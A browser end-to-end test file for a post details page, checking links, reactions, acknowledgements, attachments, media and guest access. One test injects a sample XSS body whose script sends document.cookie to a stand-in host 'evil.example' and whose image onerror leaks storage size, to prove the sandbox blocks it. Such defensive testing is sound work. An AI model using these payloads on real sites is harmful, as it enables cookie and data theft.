/*
 * Drives the details page of a post in a real browser and checks both what the page shows and what
 * the demo server's state holds afterwards. A test usually takes its account or post from that
 * state, opens a page with `withPage`, signs in, goes through the drawer or a list to the post,
 * then acts and polls. `openCard` is the gate to the page: it returns only once the body has a
 * height, and the later steps count on that. The tests share one harness for the file, so accounts
 * and posts are chosen with what other tests do to them in mind.
 */
import type { Locator, Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { expectAccessible } from './axe';
import { harnessForFile, withPage } from './harness';
import { namedAccount, reachTutorialSignIn, signInAs } from './people';

/**
 * A function, not the harness itself: the helpers and tests call it when they run, so nothing at
 * module level needs the server's state.
 */
const harness = harnessForFile();

/**
 * These titles serve twice, as the key that finds a post in the server's state and as the
 * accessible name of its card and details page. A change in the demo data has to be made here too.
 */
const TOWN_HALL = 'Quarterly town hall recording';
const DATA_PROTECTION = 'Updated data protection policy';
const HARBOUR = 'Ombrelin opens its new harbour terminal';
const REPORT = 'Our 2025 sustainability report is out';
/**
 * The id the server's state holds for a reader whose choice is the "curious" button.
 */
const CURIOUS = 'bd8178e2-0088-6b66-686c-6937a8219c9c';

/**
 * Looks the post up at each call and takes the first one with this exact title. An unknown title
 * throws with its name, so changed demo data fails here instead of as a puzzling mismatch later.
 */
function postId(title: string): string {
  const post = harness().server.state.posts.posts.find((p) => p.title === title);
  if (!post) throw new Error('No demo post ' + title);
  return post.id;
}

/** From now on, records the addresses the app opens outside itself instead of opening them. */
async function recordOutsideOpens(page: Page): Promise<void> {
  // The replacement lives in the current document only: a navigation or reload brings back the
  // browser's own `window.open` and loses the list. Call it after signing in, which loads the app,
  // and before the first tap that may open something.
  await page.evaluate(() => {
    const opened: string[] = [];
    (window as unknown as { __opened: string[] }).__opened = opened;
    window.open = (url?: string | URL) => {
      // A URL object becomes its address as text, so that the list can cross to the test and be
      // compared with plain strings.
      opened.push(String(url));
      // `window.open` itself returns null when no window came up, so the caller sees an outcome
      // the platform allows.
      return null;
    };
  });
}

/**
 * Needs `recordOutsideOpens` on the same document first. The result is a copy of the list at this
 * moment, so a test that waits for an address has to call it again, as a poll does.
 */
const openedOutside = (page: Page) =>
  page.evaluate(() => (window as unknown as { __opened: string[] }).__opened);

/**
 * The search for the entry stays inside the menu because the same name may also stand on a button
 * elsewhere. Names match by part and without regard to case, so the name given must fit one entry
 * only.
 */
async function openDrawerEntry(page: Page, name: string): Promise<void> {
  await page.getByRole('button', { name: 'Open navigation menu' }).click();
  await page.getByRole('navigation', { name: 'Menu' }).getByRole('button', { name }).click();
}

/** The details page of a post (cards of lists below it carry the same name). */
function detailsOf(page: Page, title: string) {
  // Only the details page holds the `body-end` element, so the filter singles it out. With the
  // name alone several articles could match, and Playwright refuses to act on a locator that
  // matches more than one.
  return page.getByRole('article', { name: title }).filter({ has: page.getByTestId('body-end') });
}

/** Opens a post from the drawer's post list. */
async function openPost(page: Page, title: string): Promise<void> {
  await openDrawerEntry(page, 'Posts');
  await openCard(page, title);
}

/** Scrolls the list shown to the post's card and opens it. */
async function openCard(page: Page, title: string): Promise<void> {
  const card = page.getByRole('article', { name: title });
  // Wheel turns go to whatever lies under the pointer, so the pointer has to rest over the list
  // before the loop starts.
  await page.mouse.move(195, 500);
  // `isVisible` answers at once without waiting, so the loop looks, scrolls and gives the list 50
  // ms to render. At most 100 turns of 500 pixels cover 50,000 pixels; a card still missing after
  // that makes the click below time out. A card rendered outside the screen already ends the loop,
  // since the click scrolls it in.
  for (let step = 0; step < 100 && !(await card.isVisible()); step++) {
    await page.mouse.wheel(0, 500);
    await page.waitForTimeout(50);
  }
  await card.click();
  await detailsOf(page, title).waitFor();
  // The body has its height once it has measured itself: the page stops moving.
  await expect
    .poll(async () => (await page.locator('iframe[sandbox]').boundingBox())?.height ?? 0)
    .toBeGreaterThan(20);
  // A missing frame counts as height 0 in the poll above, which therefore waits for the frame as
  // well. The pause then lets later height changes pass, so that a caller's first tap does not aim
  // at a control that is still moving.
  await page.waitForTimeout(300);
}

/** Scrolls to a control, lets the page settle, then taps it, as a person does. */
async function tap(page: Page, control: Locator): Promise<void> {
  // A click would scroll by itself but tap right afterwards. Scrolling as a step of its own leaves
  // 300 ms for whatever moves in answer to it.
  await control.scrollIntoViewIfNeeded();
  await page.waitForTimeout(300);
  await control.click();
}

/** The banner chips whose label does not show whole. */
function cutBannerLabels(details: Locator): Promise<string[]> {
  // A label whose text needs 120 pixels in a box of 90 has a `scrollWidth` above its `clientWidth`
  // and is returned; equal widths mean it shows whole. The texts are returned rather than a count,
  // so a failure names the label. No banner at all also gives an empty list, so check that there
  // is one first.
  return details
    .locator('[data-banner] span')
    .evaluateAll((labels) =>
      labels
        .filter((label) => label.scrollWidth > label.clientWidth)
        .map((label) => label.textContent ?? ''),
    );
}

/**
 * Picks the batches this account sent, joins their events in the order they were logged and keeps
 * those of the given name. It reads the state afresh at each call and so works inside a poll. It
 * does not separate posts or visits: a test that expects an exact count needs an account without
 * other events of that name.
 */
function readerEvents(oid: string, name: string): Record<string, unknown>[] {
  const { loggedEvents } = harness().server.state;
  return loggedEvents
    .filter((batch) => batch.oid === oid)
    .flatMap((batch) => (batch.body as { Events: Record<string, unknown>[] }).Events)
    .filter((event) => event.Name === name);
}

describe('the post details', () => {
  it('shows the whole post with its body, opens only safe links, and reports the reading', async () => {
    const reader = namedAccount(harness(), 'lena.marchetti');
    const id = postId(TOWN_HALL);
    await withPage(harness(), 'post-details-body', async (page, context) => {
      await signInAs(harness(), page, context, reader.userName);
      // Only now, since signing in loads the app and would wipe the replaced `window.open`.
      await recordOutsideOpens(page);
      await openPost(page, TOWN_HALL);
      const details = detailsOf(page, TOWN_HALL);
      await details.getByText('Published ', { exact: false }).waitFor();
      await details.getByText('by Margit Holloway').waitFor();
      await details.getByRole('heading', { name: TOWN_HALL, level: 2 }).waitFor();

      const frameElement = page.locator('iframe[sandbox]');
      await frameElement.waitFor();
      // The exact value matters. Without `allow-same-origin` the body gets an origin of its own
      // and cannot reach the app's storage or page; without popup or top navigation rights its
      // links open only if the app does it for them.
      expect(await frameElement.getAttribute('sandbox')).toBe('allow-scripts');
      const body = page.frameLocator('iframe[sandbox]');
      await body.getByRole('table').waitFor();
      // Wide tables scroll in their own box; the streaming frame became its link.
      expect(await body.locator('div.table > table').count()).toBe(1);
      const stream = body.getByRole('link', { name: 'Tap here to play Microsoft Stream' });
      expect(await stream.getAttribute('href')).toBe(
        'https://web.microsoftstream.com/video/3f2a9c1e-town-hall',
      );
      // The view is as high as its content, so the page scrolls instead of the frame.
      await expect
        .poll(
          async () => {
            const frame = await frameElement.boundingBox();
            // The body with its margins: all of the page, and nothing to scroll inside.
            const content = await body.locator('body').evaluate((b) => {
              const style = getComputedStyle(b);
              return b.scrollHeight + parseFloat(style.marginTop) + parseFloat(style.marginBottom);
            });
            // With a body of 1180 pixels and margins of 10 above and below, a frame of 1199.5
            // passes and one of 1202 does not; the 1 pixel allows for rounding. The floor of 300
            // keeps a frame and body that agree while still nearly empty from passing.
            return frame !== null && Math.abs(frame.height - content) <= 1 && content > 300;
          },
          { timeout: 10_000 },
        )
        .toBe(true);
      // `naturalWidth` stays 0 for a picture that failed to load, so this proves more than the
      // presence of an image element with the right text.
      expect(
        await body
          .getByRole('img', { name: 'The stage of the town hall' })
          .evaluate((img) => (img as HTMLImageElement).naturalWidth),
      ).toBeGreaterThan(0);

      // Five links are tapped but four addresses are expected, in this order: "Show my session"
      // must leave no trace. The stream link comes last on purpose for the check, because once its
      // address is in the list, an address from an earlier tap would stand before it.
      await body.getByRole('link', { name: 'The town hall page' }).click();
      await body.getByRole('link', { name: 'Write to the communications team' }).click();
      await body.getByRole('link', { name: 'Show my session' }).click();
      await body.getByRole('link', { name: 'Call the help desk' }).click();
      await stream.click();
      await expect
        .poll(() => openedOutside(page))
        .toEqual([
          'https://news.ombrelin.example/town-hall',
          'mailto:comms@ostrelle.example?subject=Town%20hall',
          'tel:+33100000000',
          'https://web.microsoftstream.com/video/3f2a9c1e-town-hall',
        ]);
      // The view still shows the body: no link navigated it.
      await body.getByRole('table').waitFor();
      await expectAccessible(page, 'the post details');

      // The post comes in two languages: the reader may switch to the other one.
      await tap(page, details.getByRole('button', { name: 'Available in 2 languages' }));
      const sheet = page.getByRole('dialog', { name: 'Primary Language' });
      await tap(page, sheet.getByRole('radio', { name: 'Français (France)' }));
      const french = 'Enregistrement de la réunion trimestrielle';
      await page.getByRole('heading', { name: french, level: 2 }).waitFor();
      // The frame locator is resolved anew at each use, so `body` also finds the translated text
      // if the frame was replaced by the switch.
      await body.getByText('Vous avez manqué la réunion ?', { exact: false }).waitFor();

      await page.getByRole('button', { name: 'Back' }).click();
      // Going back is what ends the reading, so the details page must be gone before its closing
      // event is awaited. At one event every 5 seconds, the 20 seconds below leave room for about
      // four.
      await page.getByTestId('body-end').waitFor({ state: 'detached' });
      // Usage events leave one at a time, 5 seconds apart.
      await expect
        .poll(() => readerEvents(reader.oid, 'PostClosed').length, { timeout: 20_000 })
        .toBe(1);
      // Opened once, though the screen's code loaded while it was shown.
      const [opened, ...again] = readerEvents(reader.oid, 'PostOpened');
      expect(again).toEqual([]);
      // The event keeps the language the post was opened in, although the reader switched to
      // French before closing it.
      expect(opened).toMatchObject({ PostId: id, PostLanguage: 'en-us' });
      const [closed] = readerEvents(reader.oid, 'PostClosed');
      expect(closed.PostId).toBe(id);
      // The links stand at the end of the body: tapping them read it to its end.
      expect(closed.MaxDepth).toBe(1);
      expect(closed.ElapsedTime).toBeGreaterThanOrEqual(0);
    });
  });

  it('shows the whole body of a post that has no translations', async () => {
    await withPage(harness(), 'post-details-own-body', async (page, context) => {
      await signInAs(harness(), page, context, 'lena.marchetti');
      await openPost(page, 'New coffee machines on every floor');
      const body = page.frameLocator('iframe[sandbox]').locator('body');
      // This sentence has to be in place before the text is checked for dots, or a body that is
      // still loading would pass as uncut.
      await body.getByText('They use fair-trade beans and no capsules.').waitFor();
      expect(await body.innerText()).not.toContain('...');
      // In the app's font, not the browser's serif default.
      expect(
        await body
          .getByText('They use fair-trade beans and no capsules.')
          .evaluate((p) => getComputedStyle(p).fontFamily),
      ).toBe('Roboto, sans-serif');
    });
  });

  it('reports a body left unread as not read to its end', async () => {
    // No other test here signs in with this account, so the one PostClosed event expected below
    // can only come from this visit.
    const reader = namedAccount(harness(), 'rafael.quint');
    await withPage(harness(), 'post-details-depth', async (page, context) => {
      await signInAs(harness(), page, context, reader.userName);
      await openPost(page, TOWN_HALL);
      // The body ends below the screen once its pictures are in.
      await expect
        .poll(async () => (await page.getByTestId('body-end').boundingBox())?.y ?? 0)
        .toBeGreaterThan(844);
      // Leaves without having scrolled the details page, so the end of the body never came into
      // view. That gives a depth of 0, against the 1 of the test that tapped the links at the end.
      await page.getByRole('button', { name: 'Back' }).click();
      await expect
        .poll(() => readerEvents(reader.oid, 'PostClosed').length, { timeout: 20_000 })
        .toBe(1);
      expect(readerEvents(reader.oid, 'PostClosed')[0]).toMatchObject({
        PostId: postId(TOWN_HALL),
        MaxDepth: 0,
      });
    });
  });

  it('takes reactions and the acknowledgement, and puts things back when the back end refuses', async () => {
    const reader = namedAccount(harness(), 'lena.marchetti');
    const id = postId(DATA_PROTECTION);
    // Readers are kept per tenant and account, under the key `tenantId|oid`. The lookup runs at
    // each call, so a poll sees changes, and it gives undefined while the reader has no entry,
    // hence the `?.` at its uses.
    const stateOfReader = () =>
      harness().server.state.posts.readers.get(
        `${harness().server.state.posts.posts.find((p) => p.id === id)?.tenantId}|${reader.oid}`,
      );
    await withPage(harness(), 'post-details-reactions', async (page, context) => {
      await signInAs(harness(), page, context, reader.userName);
      await openPost(page, DATA_PROTECTION);
      const details = detailsOf(page, DATA_PROTECTION);
      // The label holds the name and the running count, as in "like 6". Matching only the name and
      // the space after it keeps the locator valid while the count changes.
      const reaction = (name: string) =>
        details.getByRole('button', { name: new RegExp(`^${name} `) });
      // Without this check a page that shows no banner would pass the next line with an empty
      // list.
      expect(await details.locator('[data-banner]').count()).toBeGreaterThan(0);
      expect(await cutBannerLabels(details)).toEqual([]);

      await reaction('like').click();
      await expect.poll(() => reaction('like').getAttribute('aria-label')).toBe('like 6');
      // A reader holds one reaction per post: the first tap took "like" to 6, and choosing
      // "curious" gives that one back, so "like" returns to 5.
      await reaction('curious').click();
      expect(await reaction('like').getAttribute('aria-label')).toBe('like 5');
      expect(await reaction('curious').getAttribute('aria-pressed')).toBe('true');
      await expect.poll(() => stateOfReader()?.reactions.get(id)).toBe(CURIOUS);

      // A refused choice goes back to what the back end holds, and says so.
      await page.route('**/api/v1/reactions?*', (route) =>
        route.fulfill({ status: 400, json: { Message: 'Refused' } }),
      );
      // "curious" is the saved choice here. Had the refused tap stuck, "like" would read 6 and
      // "curious" would have lost one; instead both labels and the server's state must stand as
      // before.
      await reaction('like').click();
      await page.getByText('Your reaction could not be saved. Please try again.').waitFor();
      // The message covers the foot of the screen: closed, as a person would before going on.
      await page
        .getByRole('alert')
        .filter({ hasText: 'Your reaction could not be saved.' })
        .getByRole('button')
        .click();
      expect(await reaction('like').getAttribute('aria-label')).toBe('like 5');
      expect(await reaction('curious').getAttribute('aria-label')).toBe('curious 4');
      expect(stateOfReader()?.reactions.get(id)).toBe(CURIOUS);
      // From here on reactions reach the back end again.
      await page.unroute('**/api/v1/reactions?*');

      const box = details.getByRole('checkbox', { name: 'I have read and understood this post.' });
      expect(await box.getAttribute('aria-checked')).toBe('false');
      // Only a 200 counts: a 204 is as refused as a 500.
      const error = details.getByText('Something went wrong. Please try again later.');
      for (const status of [204, 500]) {
        await page.route('**/acknowledge?*', (route) =>
          status === 204
            ? route.fulfill({ status })
            : route.fulfill({ status, json: { Message: 'Down' } }),
        );
        // Brought to the middle of the screen first: at its foot the comment bar covers it.
        await box.evaluate((element) => element.scrollIntoView({ block: 'center' }));
        // The wait for the answer starts together with the click; started after it, a quick answer
        // could be missed.
        await Promise.all([page.waitForResponse('**/acknowledge?*'), box.click()]);
        await error.waitFor();
        expect(await box.getAttribute('aria-checked')).toBe('false');
        // The route must go after each round, above all the last, or the click after the loop
        // would be refused as well instead of reaching the back end.
        await page.unroute('**/acknowledge?*');
      }
      await box.click();
      await expect.poll(() => box.getAttribute('aria-checked')).toBe('true');
      await details.getByRole('button', { name: 'Confirmed' }).waitFor();
      expect(await cutBannerLabels(details)).toEqual([]);
      // The page may show the tick on its own account; this confirms that the back end took the
      // acknowledgement.
      expect(stateOfReader()?.complied.has(id)).toBe(true);
      await expectAccessible(page, 'the compliance post');

      // Saved from its page, the post opens again from the saved list.
      await page.getByRole('button', { name: 'Bookmark' }).last().click();
      // The save has to reach the back end before the saved list is opened, or the list might come
      // without the post.
      await expect.poll(() => stateOfReader()?.saved.includes(id)).toBe(true);
      await page.getByRole('button', { name: 'Back' }).click();
      // The old details page must be gone before the post is opened again, otherwise `detailsOf`
      // could match it and the checks would look at the wrong page.
      await page.getByTestId('body-end').waitFor({ state: 'detached' });
      await openDrawerEntry(page, 'Saved for later');
      await page.getByRole('heading', { name: 'Saved for later' }).waitFor();
      await openCard(page, DATA_PROTECTION);
      // The acknowledgement stays given.
      await expect
        .poll(() =>
          detailsOf(page, DATA_PROTECTION)
            .getByRole('checkbox', { name: 'I have read and understood this post.' })
            .getAttribute('aria-checked'),
        )
        .toBe('true');
    });
  });

  it('opens a PDF in the viewer, zooms a picture, downloads an office file under names never taken twice', async () => {
    await withPage(harness(), 'post-details-attachments', async (page, context) => {
      await signInAs(harness(), page, context, 'lena.marchetti');
      await openPost(page, TOWN_HALL);
      const details = detailsOf(page, TOWN_HALL);
      // A row has one button named after the file and may have another named "Download" plus the
      // file. Names match by part, so opening a file needs `exact: true` or both buttons would
      // match.
      const attachment = (name: string) => details.getByRole('listitem').filter({ hasText: name });

      // Files of the tenant go with the bearer token.
      const fileRequest = page.waitForRequest((r) => r.url().includes('/api/v1/files/'));
      await tap(
        page,
        attachment('Town hall notes.pdf').getByRole('button', {
          name: 'Town hall notes.pdf',
          exact: true,
        }),
      );
      expect((await fileRequest).headers().authorization).toMatch(/^Bearer /);
      await page.getByRole('heading', { name: 'Attachment' }).waitFor();
      await page.getByRole('img', { name: 'Town hall notes.pdf, page 1' }).waitFor();
      await expectAccessible(page, 'the PDF viewer');
      // The details page stays in place beneath the viewer with a Back button of its own. The last
      // one belongs to the screen on top, and after it the next attachment can be tapped without
      // opening the post again.
      await page.getByRole('button', { name: 'Back' }).last().click();

      await tap(
        page,
        attachment('Town hall stage.png').getByRole('button', {
          name: 'Town hall stage.png',
          exact: true,
        }),
      );
      const picture = page.getByTestId('zoomable-image');
      await picture.waitFor();
      await picture.dblclick();
      // A missing attribute would be read as 0 and fail here too, so the picture must both state
      // its scale and be enlarged.
      expect(Number(await picture.getAttribute('data-scale'))).toBeGreaterThan(1);
      await page.getByRole('button', { name: 'Back' }).last().click();

      await tap(
        page,
        attachment('Town hall slides.pptx').getByRole('button', {
          name: 'Town hall slides.pptx',
          exact: true,
        }),
      );
      await page.getByText('Sorry! Preview is not available').waitFor();
      // The wait is set up before the tap because a download that starts at once would otherwise
      // go unseen.
      const opened = page.waitForEvent('download');
      await page.getByRole('button', { name: 'DOWNLOAD & OPEN' }).click();
      expect((await opened).suggestedFilename()).toBe('Town hall slides.pptx');
      await page.getByRole('button', { name: 'Back' }).last().click();

      // The first round takes the plain name, so the second download of the same file must become
      // "(1)". That the first still gets the plain name also shows that viewing the PDF earlier
      // did not use it up.
      for (const expected of ['Town hall notes.pdf', 'Town hall notes(1).pdf']) {
        const download = page.waitForEvent('download');
        await tap(
          page,
          attachment('Town hall notes.pdf').getByRole('button', {
            name: 'Download Town hall notes.pdf',
          }),
        );
        expect((await download).suggestedFilename()).toBe(expected);
        await page.getByText('Document saved in Downloads').last().waitFor();
      }
    });
  });

  it('saves a kept HTML attachment as a download and never opens it in a tab of the app', async () => {
    const post = harness().server.state.posts.posts.find((p) => p.title === TOWN_HALL)!;
    const fileId = 'c0ffee00-0000-4000-8000-00000000a11a';
    // The post belongs to the state shared by the file, and the attachment stays there afterwards.
    // The check keeps a repeated run from adding a second row, which would make the locator for
    // "Agenda.html" ambiguous.
    if (!post.files.some((f) => f.id === fileId)) {
      post.files.push({ id: fileId, fileName: 'Agenda.html', fileExtension: 'html' });
    }
    await withPage(harness(), 'post-details-html-file', async (page, context) => {
      // The file's server answers with a page that would run as the app if it were shown.
      await context.route(`**/api/v1/files/${fileId}*`, (route) =>
        route.fulfill({
          status: 200,
          contentType: 'text/html',
          body: '<script>localStorage.setItem("ran", "yes")</script><p>Agenda</p>',
        }),
      );
      await signInAs(harness(), page, context, 'lena.marchetti');
      await openPost(page, TOWN_HALL);
      // Both lists start after sign-in, whose popup is itself a new page and would otherwise count
      // as a tab.
      const tabs: string[] = [];
      context.on('page', (opened) => tabs.push(opened.url()));
      const downloads: string[] = [];
      page.on('download', (download) => downloads.push(download.suggestedFilename()));

      const details = detailsOf(page, TOWN_HALL);
      await tap(
        page,
        details
          .getByRole('listitem')
          .filter({ hasText: 'Agenda.html' })
          .getByRole('button', { name: 'Agenda.html', exact: true }),
      );
      await page.getByText('Sorry! Preview is not available').waitFor();
      await page.getByRole('button', { name: 'DOWNLOAD & OPEN' }).click();
      // Kept in Downloads, then opened: both hand the file to the browser as a download.
      await expect.poll(() => downloads).toEqual(['Agenda.html', 'Agenda.html']);
      expect(tabs).toEqual([]);
      // The script in the served page sets this key. Null means it did not run with the app's
      // origin.
      expect(await page.evaluate(() => localStorage.getItem('ran'))).toBeNull();
      await expectAccessible(page, 'a file without a preview after it was opened');
    });
  });

  it('asks for the storage permission a download needs, and says where to give a refused one', async () => {
    await withPage(harness(), 'post-details-permission', async (page, context) => {
      // Runs before the app's own scripts at each load, so the refusal is in place from the start.
      // A reload would also write "denied" again over the later answer, so the test does not
      // navigate after changing it.
      await context.addInitScript(() => {
        window.localStorage.setItem('permission:storage', 'denied');
      });
      await signInAs(harness(), page, context, 'lena.marchetti');
      await openPost(page, TOWN_HALL);
      // Counting starts once the post is open, so only requests caused by the download tap and the
      // retry are included.
      let fileRequests = 0;
      page.on('request', (r) => {
        if (r.url().includes('/api/v1/files/')) fileRequests++;
      });
      const row = detailsOf(page, TOWN_HALL)
        .getByRole('listitem')
        .filter({ hasText: 'Town hall notes.pdf' });
      await tap(page, row.getByRole('button', { name: 'Download Town hall notes.pdf' }));
      await page.getByText("We need access to your device's storage to open any files.").waitFor();
      // The phone's answer to the question is now a permanent refusal.
      await page.evaluate(() =>
        window.localStorage.setItem('permission:storage', 'permanentlyDenied'),
      );
      await page.getByRole('button', { name: 'RETRY' }).click();
      await page.getByText('This permission was permanently denied.', { exact: false }).waitFor();
      // No download was even tried without the permission.
      expect(fileRequests).toBe(0);
    });
  });

  it('keeps a script of a body away from the app: no storage, no cookies, no page', async () => {
    await withPage(
      harness(),
      'post-details-script',
      async (page, context) => {
        const blocked: string[] = [];
        page.on('console', (message) => blocked.push(message.text()));
        await signInAs(harness(), page, context, 'lena.marchetti');
        // The body tries two ways out: a script that sends the app a link message carrying the
        // cookies, and a picture whose failure starts a request with the size of the storage.
        const evil =
          '<p>Hello</p><script>window.parent.postMessage({kind:"link",href:"https://evil.example/"+document.cookie},"*")</script>' +
          '<img src="x" onerror="fetch(\'/leak?\'+localStorage.length)">';
        // The real answer passes through with only its English body swapped, so the rest of the
        // page behaves as usual. The route must stand before the post is opened.
        await page.route(`**/api/v2/posts/${postId(TOWN_HALL)}?*`, async (route) => {
          const response = await route.fetch();
          const post = (await response.json()) as {
            translatedContent: Record<string, { body: string }>;
          };
          post.translatedContent['en-us'].body = evil;
          await route.fulfill({ response, json: post });
        });
        // Counts requests by address from the whole page, frames included, so either way out would
        // show up here.
        let leaks = 0;
        page.on('request', (r) => {
          if (r.url().includes('/leak') || r.url().includes('evil.example')) leaks++;
        });
        // A link message obeyed by the app would end in `window.open`, not in a request of this
        // page, so the opened addresses are recorded as well.
        await recordOutsideOpens(page);
        await openPost(page, TOWN_HALL);
        const frame = page.frameLocator('iframe[sandbox]');
        await frame.getByText('Hello').waitFor();
        // Even code that does run in the frame (as the test's own does) finds no way in.
        const reach = await frame.locator('body').evaluate(() => {
          // Turns a thrown error into a value. Each read is tried on its own, so one refusal does
          // not hide the result of the others.
          const attempt = (read: () => unknown) => {
            try {
              read();
              return 'read';
            } catch {
              return 'refused';
            }
          };
          return {
            storage: attempt(() => window.localStorage.length),
            cookies: attempt(() => document.cookie),
            page: attempt(() => window.parent.document.title),
            parentStorage: attempt(() => window.parent.localStorage.length),
          };
        });
        expect(reach).toEqual({
          storage: 'refused',
          cookies: 'refused',
          page: 'refused',
          parentStorage: 'refused',
        });
        // The absence of something can only be checked after giving it time to happen.
        await page.waitForTimeout(500);
        expect(leaks).toBe(0);
        expect(await openedOutside(page)).toEqual([]);
        // Shows that the script arrived and was blocked by the content policy. Without this, a
        // body that never contained it would pass the checks above just as well.
        expect(blocked.some((text) => text.includes('inline script'))).toBe(true);
      },
      { allowPolicyBlocks: true },
    );
  });

  it('swipes through the media, opens them full screen and plays the video with the token', async () => {
    await withPage(harness(), 'post-details-media', async (page, context) => {
      await signInAs(harness(), page, context, 'lena.marchetti');
      // Set up before the post opens, because the player may ask for its stream long before the
      // video slide is reached. The result is only read at that slide.
      const manifest = page.waitForRequest((r) => r.url().includes('/index.m3u8'));
      await openPost(page, HARBOUR);
      const details = detailsOf(page, HARBOUR);
      const carousel = details.getByRole('region', { name: 'Media' });
      const counter = carousel.getByTestId('carousel-counter');
      await details.getByRole('button', { name: 'Available in 4 languages' }).waitFor();
      expect((await counter.innerText()).trim()).toBe('1/5');
      // Drags from right to left at half height, which brings the next slide. On a carousel 300
      // pixels wide the pointer goes from 240 over 150 to 30, in small steps so that the page sees
      // a movement and not a jump. The final pause lets the slide end before the counter is read.
      const swipe = async () => {
        const box = await carousel.boundingBox();
        if (!box) throw new Error('No carousel');
        const y = box.y + box.height / 2;
        await page.mouse.move(box.x + box.width * 0.8, y);
        await page.mouse.down();
        await page.mouse.move(box.x + box.width * 0.5, y, { steps: 5 });
        await page.mouse.move(box.x + box.width * 0.1, y, { steps: 5 });
        await page.mouse.up();
        await page.waitForTimeout(600);
      };
      await swipe();
      expect((await counter.innerText()).trim()).toBe('2/5');

      await carousel.click();
      // While the full screen view is open there are two regions of this name, and the last is the
      // one on top. It must start at the slide that was tapped, not at the first.
      const fullScreen = page.getByRole('region', { name: 'Media' }).last();
      await expect
        .poll(() =>
          fullScreen
            .getByTestId('carousel-counter')
            .innerText()
            .then((t) => t.trim()),
        )
        .toBe('2/5');
      await page.getByRole('button', { name: 'Close' }).last().click();
      // One region left means the full screen view is gone, so the next swipes land on the
      // carousel of the page.
      await expect.poll(() => page.getByRole('region', { name: 'Media' }).count()).toBe(1);

      // The last slide is the video: its stream comes from the tenant API with the token.
      for (let i = 0; i < 6 && (await counter.innerText()).trim() !== '5/5'; i++) await swipe();
      // Three swipes lead from 2/5 to 5/5. The loop's limit of six lets a missed swipe be
      // repeated, and a carousel that is stuck fails here instead of turning forever.
      expect((await counter.innerText()).trim()).toBe('5/5');
      expect((await manifest).headers().authorization).toMatch(/^Bearer /);
      const video = carousel.locator('video');
      await expect
        .poll(() => video.evaluate((v) => (v as HTMLVideoElement).videoWidth), { timeout: 15_000 })
        .toBeGreaterThan(0);
      // The player's controls run along its bottom: the counter keeps clear of them.
      const [counterBox, videoBox] = await Promise.all([
        counter.boundingBox(),
        video.boundingBox(),
      ]);
      if (!counterBox || !videoBox) throw new Error('No counter or no video');
      // The counter must end above the middle of the video: for a video from 100 to 300 pixels
      // down the screen, its lower edge has to lie above 200.
      expect(counterBox.y + counterBox.height).toBeLessThan(videoBox.y + videoBox.height / 2);
      await expectAccessible(page, 'the video slide');
      // Past the last slide the carousel wraps around to the first.
      await swipe();
      expect((await counter.innerText()).trim()).toBe('1/5');
    });
  });

  it('lets a guest read a public post, open its file by its public address and go to sign-in', async () => {
    await withPage(harness(), 'post-details-guest', async (page) => {
      await reachTutorialSignIn(page);
      await page.getByRole('button', { name: 'Continue as guest' }).click();
      // A guest starts on a list of posts, so the card is opened from there without the drawer.
      await openCard(page, REPORT);
      const details = detailsOf(page, REPORT);
      // A guest has no bookmark and no reactions of their own to send.
      expect(await page.getByRole('button', { name: 'Bookmark' }).count()).toBe(0);
      await expectAccessible(page, 'the public post');

      // The public path is a different one from that of signed-in readers, so a request to the
      // tenant's files would not satisfy this wait.
      const fileRequest = page.waitForRequest((r) => r.url().includes('/api/v1/anonymous/files/'));
      await tap(
        page,
        details.getByRole('button', { name: 'Sustainability report 2025.pdf', exact: true }),
      );
      expect((await fileRequest).headers().authorization).toBeUndefined();
      await page.getByRole('img', { name: 'Sustainability report 2025.pdf, page 1' }).waitFor();
      await page.getByRole('button', { name: 'Back' }).last().click();

      await tap(page, details.getByRole('button', { name: /^Sign in to Ombrelin/ }));
      await details.waitFor({ state: 'detached' });
      // Nothing is reported of a guest's reading.
      const events = harness().server.state.loggedEvents.flatMap(
        (batch) => (batch.body as { Events: Record<string, unknown>[] }).Events,
      );
      // Looks through the events of all accounts. No other test here opens this post, so an event
      // with its id could only stem from the guest's visit.
      expect(events.filter((e) => e.PostId === postId(REPORT))).toEqual([]);
    });
  });
});
